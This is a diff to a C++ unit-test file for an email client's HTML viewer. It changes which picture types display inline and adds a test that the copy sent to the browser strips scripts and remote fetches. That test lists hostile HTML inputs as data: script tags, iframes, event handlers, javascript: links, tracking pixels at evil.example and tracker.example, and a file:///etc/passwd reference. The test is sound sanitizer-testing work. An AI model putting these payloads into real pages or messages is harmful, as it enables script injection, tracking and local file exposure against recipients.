@@ -4,6 +4,7 @@
 #include <gtest/gtest.h>
 
 #include <algorithm>
+#include <cctype>
 #include <cstdio>
 #include <cstdlib>
 #include <cstring>
@@ -170,40 +171,30 @@ class HtmlViewPageTest : public quillo_test::ProgramWindowTest {
 
 };
 
-TEST_F(HtmlViewPageTest, PngPartBecomesAnAttachmentAndTheBrowserCopyNamesTheCopiedFiles) {
-  // Upper-case reference, one to the PNG (no longer inline), one unterminated.
-  const std::string html =
-      "<html><body>x<IMG SRC=\"CID:Pic1@X\"><img src=\"cid:pic2@x\">y<img src=\"cid:none@x</body></html>";
+// GIF, JPEG and PNG pictures show in the body; a part of another type is
+// listed as an attachment instead.
+TEST_F(HtmlViewPageTest, PicturesShowInlineAndOtherPartsBecomeAttachments) {
+  const std::string html = "<html><body>x<IMG SRC=\"CID:Pic1@X\"><img src=\"cid:pic2@x\"><img src=\"cid:pic3@x\">y"
+                           "</body></html>";
   Store(HtmlMail("html", html,
                  {{"image/jpeg", "a.jpg", "pic1@x", Picture(true, 0xFF0000)},
-                  {"image/png", "b.png", "pic2@x", Picture(false, 0x00FF00)}}));
+                  {"image/png", "b.png", "pic2@x", Picture(false, 0x00FF00)},
+                  {"image/bmp", "c.bmp", "pic3@x", {'B', 'M', 0, 0}}}));
   ASSERT_NE(Start(), nullptr);
   ASSERT_TRUE(View(0, [&](HWND sheet, NXHtmlViewPage& page) {
     EXPECT_EQ(SendMessageW(sheet, WM_NX_GETSHEETMODE, 0, 0), kModeHtmlView);
     const NXComposeData& d = *page.Data();
-    ASSERT_EQ(d.inlineFiles.size(), 1u);
-    EXPECT_TRUE(IsInlinePicture(d.inlineFiles.begin()->GetPath()));
+    ASSERT_EQ(d.inlineFiles.size(), 2u);
+    for (const NXHtmlFile& f : d.inlineFiles) EXPECT_TRUE(IsInlinePicture(f.GetPath()));
+    int shown = 0;
+    EXPECT_GT(page.GetPictureSize(&shown), 0u);
+    EXPECT_EQ(shown, 2);  // the BMP's reference is an empty frame
     ASSERT_EQ(d.attachments.size(), 1u);
-    EXPECT_NE(d.attachments[0].find(u"b.png"), std::u16string::npos);
+    EXPECT_NE(d.attachments[0].find(u"c.bmp"), std::u16string::npos);
     EXPECT_EQ(page.AttachmentList().GetPathCount(), 1);
 
-    Command(page, ID_NX_OPENINBROWSER);
-    const auto records = test::TakeShellRecords();
-    ASSERT_EQ(records.size(), 1u);
-    const std::u16string written = records[0].file;
-    std::u16string folder;
-    ASSERT_TRUE(GetTempFilesFolder(&folder, kTempSuffixBrowser));
-    EXPECT_EQ(written.rfind(folder, 0), 0u) << std::string(written.begin(), written.end());
-    EXPECT_EQ(written.size() - folder.size(), std::u16string(u"\\YYYYMMDDhhmmss.html").size());
-    EXPECT_EQ(written.substr(written.size() - 5), u".html");
-    const std::string out = ReadHostFile(HostPath(written));
-    EXPECT_NE(out.find("x<IMG SRC=\"a.jpg\"><img src=\"\">y<img src=\"cid:none@x</body></html>"), std::string::npos)
-        << out;
-    const std::string copy = ReadHostFile(HostPath(written.substr(0, written.rfind(u'\\')) + u"\\a.jpg"));
-    EXPECT_EQ(copy.substr(0, 2), std::string("\xFF\xD8"));
-
-    // The control shows the PNG after all: an index past the list is no
-    // entry, the cleared one leaves the list with the notice.
+    // The control shows the attachment after all: an index past the list is
+    // no entry, the cleared one leaves the list with the notice.
     TakeBoxes();
     page.SendMessage(HCN_ITEMCLEARED, kBodyId, 7);
     page.SendMessage(HCN_ITEMCLEARED, kBodyId, -1);
@@ -214,6 +205,74 @@ TEST_F(HtmlViewPageTest, PngPartBecomesAnAttachmentAndTheBrowserCopyNamesTheCopi
     EXPECT_TRUE(d.attachments.empty());
     EXPECT_EQ(page.AttachmentList().GetPathCount(), 0);
     EXPECT_EQ(BoxTexts(), std::vector<std::u16string>(2, LoadResourceText(kPicturesAsAttachmentsNotice)));
+  }));
+}
+
+std::string Lower(std::string s) {
+  for (char& c : s) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
+  return s;
+}
+
+// The browser gets a copy that neither runs nor fetches anything, whatever
+// the sender wrote; the mail's own pictures are files beside it.
+TEST_F(HtmlViewPageTest, TheBrowserCopyHoldsNothingThatRunsOrFetches) {
+  struct Hostile {
+    const char* html;
+    const char* forbidden;  // never in the copy (any case)
+  } hostile[] = {
+      {"<script>document.write('run')</script>", "document.write"},
+      {"<SCRIPT src=\"http://evil.example/x.js\"></SCRIPT>", "<script"},
+      {"<meta http-equiv=\"refresh\" content=\"0;url=http://evil.example/r\">", "refresh"},
+      {"<iframe src=\"http://evil.example/f\"></iframe>", "iframe"},
+      {"<frameset><frame src=\"http://evil.example/g\"></frameset>", "frame"},
+      {"<object data=\"http://evil.example/o\"></object>", "object"},
+      {"<embed src=\"http://evil.example/e\">", "embed"},
+      {"<form action=\"http://evil.example/p\"><input name=\"q\"><button>b</button></form>", "<form"},
+      {"<img src=\"http://tracker.example/pixel.gif\" width=1 height=1>", "tracker.example"},
+      {"<img src=\"//tracker.example/p2.gif\" onerror=\"alert(2)\">", "onerror"},
+      {"<a href=\"javascript:alert(4)\">j</a>", "javascript"},
+      {"<a href=\"http://example.jp/ok\" onclick=\"alert(5)\">ok</a>", "onclick"},
+      {"<div style=\"background:url(http://tracker.example/s.gif)\">s</div>", "url("},
+      {"<table background=\"http://tracker.example/t.gif\"><tr><td>t</td></tr></table>", "background"},
+      {"<link rel=\"stylesheet\" href=\"http://tracker.example/c.css\">", "stylesheet"},
+      {"<style>@import url(http://tracker.example/i.css);</style>", "@import"},
+      {"<svg onload=\"alert(6)\"><circle r=\"1\"/></svg>", "svg"},
+      {"<img src=\"cid:pic1@x\" onload=\"alert(7)\">", "onload"},
+      {"<base href=\"http://evil.example/\">", "<base"},
+      {"<img src=\"file:///etc/passwd\">", "passwd"},
+  };
+  std::string html = "<html><head><title>t</title></head><body onload=\"alert(1)\" "
+                     "background=\"http://tracker.example/b.gif\">";
+  for (const Hostile& h : hostile) html += std::string("<div>") + h.html + "</div>";
+  html += "<div><img src=\"cid:pic2@x\">end</div></body></html>";
+  Store(HtmlMail("hostile", html,
+                 {{"image/jpeg", "a.jpg", "pic1@x", Picture(true, 0xFF0000)},
+                  {"image/png", "b.png", "pic2@x", Picture(false, 0x00FF00)}}));
+  ASSERT_NE(Start(), nullptr);
+  ASSERT_TRUE(View(0, [&](HWND, NXHtmlViewPage& page) {
+    const size_t inlineFiles = page.Data()->inlineFiles.size();
+    Command(page, ID_NX_OPENINBROWSER);
+    const auto records = test::TakeShellRecords();
+    ASSERT_EQ(records.size(), 1u);
+    const std::u16string written = records[0].file;
+    std::u16string folder;
+    ASSERT_TRUE(GetTempFilesFolder(&folder, kTempSuffixBrowser));
+    EXPECT_EQ(written.rfind(folder, 0), 0u) << std::string(written.begin(), written.end());
+    EXPECT_EQ(written.size() - folder.size(), std::u16string(u"\\YYYYMMDDhhmmss.html").size());
+    const std::string copy = ReadHostFile(HostPath(written));
+    const std::string lower = Lower(copy);
+    for (const Hostile& h : hostile) EXPECT_EQ(lower.find(Lower(h.forbidden)), std::string::npos) << h.html;
+    for (const char* gone : {"alert", "evil.example", "tracker.example", "<title"})
+      EXPECT_EQ(lower.find(gone), std::string::npos) << gone << "\n" << copy;
+    // What the view shows stays: the link, the texts and the two pictures as files.
+    EXPECT_NE(copy.find("href=\"http://example.jp/ok\""), std::string::npos) << copy;
+    EXPECT_NE(copy.find("end"), std::string::npos);
+    EXPECT_NE(copy.find("<img src=\"a.jpg\">"), std::string::npos) << copy;
+    EXPECT_NE(copy.find("<img src=\"b.png\">"), std::string::npos) << copy;
+    const std::u16string beside = written.substr(0, written.rfind(u'\\'));
+    EXPECT_EQ(ReadHostFile(HostPath(beside + u"\\a.jpg")).substr(0, 2), std::string("\xFF\xD8"));
+    EXPECT_EQ(ReadHostFile(HostPath(beside + u"\\b.png")).substr(1, 3), std::string("PNG"));
+    EXPECT_EQ(page.Data()->inlineFiles.size(), inlineFiles);
   }));
 }
 
@@ -495,25 +554,25 @@ TEST_F(HtmlViewPageTest, TheMainWindowsNewHtmlMailOpensTheHtmlComposeWindow) {
   EXPECT_EQ(mode, kModeHtmlCompose);
 }
 
-TEST_F(HtmlViewPageTest, PreparationKeepsGifAndJpegAmongTheFirst256AndCutsTheAttachmentsTo256) {
+TEST_F(HtmlViewPageTest, PreparationKeepsPicturesAmongTheFirst256AndCutsTheAttachmentsTo256) {
   LoadResourceLibrary();
   struct Case {
     size_t attachments, inlineFiles, keptInline, attachmentsAfter;
     bool notice;
   };
-  // Every inline file is a GIF but the second, a PNG.
+  // Every inline file is a GIF but the second, a BMP.
   for (const Case& c : {Case{10, 300, 255, 55, false}, Case{230, 40, 39, 231, false}, Case{240, 300, 255, 256, true}}) {
     NXComposeData record;
     for (size_t i = 0; i < c.attachments; ++i) record.attachments.push_back(u"\\V\\a" + Utf8ToWide(std::to_string(i)));
     for (size_t i = 0; i < c.inlineFiles; ++i)
       record.inlineFiles.push_back(u"cid:" + Utf8ToWide(std::to_string(i)), u"", u"",
-                                   u"\\V\\p" + Utf8ToWide(std::to_string(i)) + (i == 1 ? u".png" : u".GIF"));
+                                   u"\\V\\p" + Utf8ToWide(std::to_string(i)) + (i == 1 ? u".bmp" : u".GIF"));
     PreparedPage page(&record);
     page.PrepareRecord();
     EXPECT_EQ(page.ShownAttachments(), c.attachments);
     EXPECT_EQ(record.inlineFiles.size(), c.keptInline) << c.inlineFiles;
     EXPECT_EQ(record.attachments.size(), c.attachmentsAfter) << c.inlineFiles;
-    EXPECT_EQ(record.attachments.at(c.attachments), u"\\V\\p1.png");
+    EXPECT_EQ(record.attachments.at(c.attachments), u"\\V\\p1.bmp");
     const auto texts = BoxTexts();
     EXPECT_EQ(texts.size(), c.notice ? 1u : 0u);
     if (c.notice && !texts.empty()) {
